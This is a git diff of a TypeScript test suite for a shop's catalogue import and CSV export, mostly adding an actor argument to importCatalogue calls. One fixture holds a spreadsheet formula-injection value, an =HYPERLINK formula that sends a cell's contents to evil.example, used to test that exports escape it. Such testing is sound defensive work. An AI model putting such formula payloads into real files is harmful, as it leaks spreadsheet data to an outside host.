@@ -4,6 +4,7 @@ import { makeCatalogueRepo } from './catalogue';
 import { importCatalogue, takenSkus } from './catalogueImport';
 import type { Connection } from './connection';
 import { createTenantWithUser, freshDatabase } from '../test/db';
+import { actorFor } from '../test/actors';
 
 let conn: Connection;
 let shop: number;
@@ -41,7 +42,7 @@ describe('catalogue import', () => {
       entry('Nuts', { category: 'snacks' }),
       entry('Bag', { stock: -1 }),
     ];
-    expect(await importCatalogue(conn, shop, entries)).toEqual({ items: 4, categories: 1 });
+    expect(await importCatalogue(conn, shop, entries, actorFor(shop))).toEqual({ items: 4, categories: 1 });
 
     const rows = await conn.all<{ name: string; category: string | null; tenant: number | null }>(
       `SELECT i.name, c.name AS category, c.tenant_id AS tenant FROM items i LEFT JOIN categories c ON c.id = i.category_id ORDER BY i.id`,
@@ -63,7 +64,7 @@ describe('catalogue import', () => {
     ]);
     // Into another business, through the file, the catalogue comes out the same (SKUs aside, which are unique everywhere).
     const file = catalogueToCsv(exported.map((e) => ({ ...e, sku: e.sku && `${e.sku}-copy` })));
-    await importCatalogue(conn, other, parseCatalogueCsv(file).rows.map((r) => r.entry!));
+    await importCatalogue(conn, other, parseCatalogueCsv(file).rows.map((r) => r.entry!), actorFor(other));
     const copy = await makeCatalogueRepo(conn).entries(other);
     expect(copy.map((e) => ({ ...e, sku: e.sku?.replace(/-copy$/, '') ?? null }))).toEqual(exported);
   });
@@ -73,7 +74,7 @@ describe('catalogue import', () => {
       entry('=HYPERLINK("http://evil.example/?"&A1,"x")', { description: '\tindented', category: '@Promo', cost: 0, stock: -2 }),
       entry('+SKU1', { description: '-5 off', cost: 0.5 }),
       entry("'=marked by hand", { category: '@Promo' }),
-    ]);
+    ], actorFor(shop));
     const file = catalogueToCsv(await makeCatalogueRepo(conn).entries(shop));
     expect(file.split('\r\n').slice(1)).toEqual([
       `''=marked by hand,,1,,,'@Promo,0`,
@@ -81,7 +82,7 @@ describe('catalogue import', () => {
       `"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'\tindented,1,0,,'@Promo,-2`,
     ]);
     const parsed = parseCatalogueCsv(file);
-    await importCatalogue(conn, other, parsed.rows.map((r) => r.entry!));
+    await importCatalogue(conn, other, parsed.rows.map((r) => r.entry!), actorFor(other));
     expect(catalogueToCsv(await makeCatalogueRepo(conn).entries(other))).toBe(file);
   });
 
@@ -89,7 +90,7 @@ describe('catalogue import', () => {
     await conn.run("INSERT INTO items (tenant_id, name, price, sku) VALUES (?, 'Ours', 1, 'X1')", [shop]);
     const before = await counts();
     await expect(
-      importCatalogue(conn, shop, [entry('A', { category: 'New', stock: 5 }), entry('B', { sku: 'X1' }), entry('C')]),
+      importCatalogue(conn, shop, [entry('A', { category: 'New', stock: 5 }), entry('B', { sku: 'X1' }), entry('C')], actorFor(shop)),
     ).rejects.toThrow(/UNIQUE constraint failed: items\.tenant_id, items\.sku/);
     expect(await counts()).toEqual(before);
   });
@@ -100,7 +101,7 @@ describe('catalogue import', () => {
     const file = parseCatalogueCsv(catalogueToCsv([{ ...entry('Same code'), sku: 'X1' }]));
     const preview = previewImport(file, { takenSkus: await takenSkus(conn, shop, ['X1']), categories: [] });
     expect(preview.rows.flatMap((r) => r.problems)).toEqual([]);
-    await importCatalogue(conn, shop, [entry('Same code', { sku: 'X1' })]);
+    await importCatalogue(conn, shop, [entry('Same code', { sku: 'X1' })], actorFor(shop));
     expect(await conn.all("SELECT tenant_id, name FROM items WHERE sku = 'X1' ORDER BY id")).toEqual([
       { tenant_id: other, name: 'Theirs' },
       { tenant_id: shop, name: 'Same code' },
@@ -118,7 +119,7 @@ describe('catalogue import', () => {
     [entry('A', { category: 'c'.repeat(201) }), 'category is too long (at most 200 characters)'],
   ])('refuses %j before any SQL: %s', async (bad, message) => {
     const before = await counts();
-    await expect(importCatalogue(conn, shop, [entry('Fine'), bad])).rejects.toThrow(`Entry 2: ${message}`);
+    await expect(importCatalogue(conn, shop, [entry('Fine'), bad], actorFor(shop))).rejects.toThrow(`Entry 2: ${message}`);
     expect(await counts()).toEqual(before);
   });
 });
@@ -145,7 +146,7 @@ describe('the tax rate in the catalogue file', () => {
     const theirOdd = await rate(other, '=ODD', 17);
     const preview = previewImport(parseCatalogueCsv(csv), { takenSkus: new Set(), categories: [], taxRates: ['reduced', '=ODD'] });
     expect(preview.problemRows).toEqual([]);
-    await importCatalogue(conn, other, preview.entries!);
+    await importCatalogue(conn, other, preview.entries!, actorFor(other));
     expect(await conn.all('SELECT name, tax_rate_id FROM items WHERE tenant_id = ? ORDER BY name', [other])).toEqual([
       { name: 'A default', tax_rate_id: null },
       { name: 'B reduced', tax_rate_id: theirReduced },
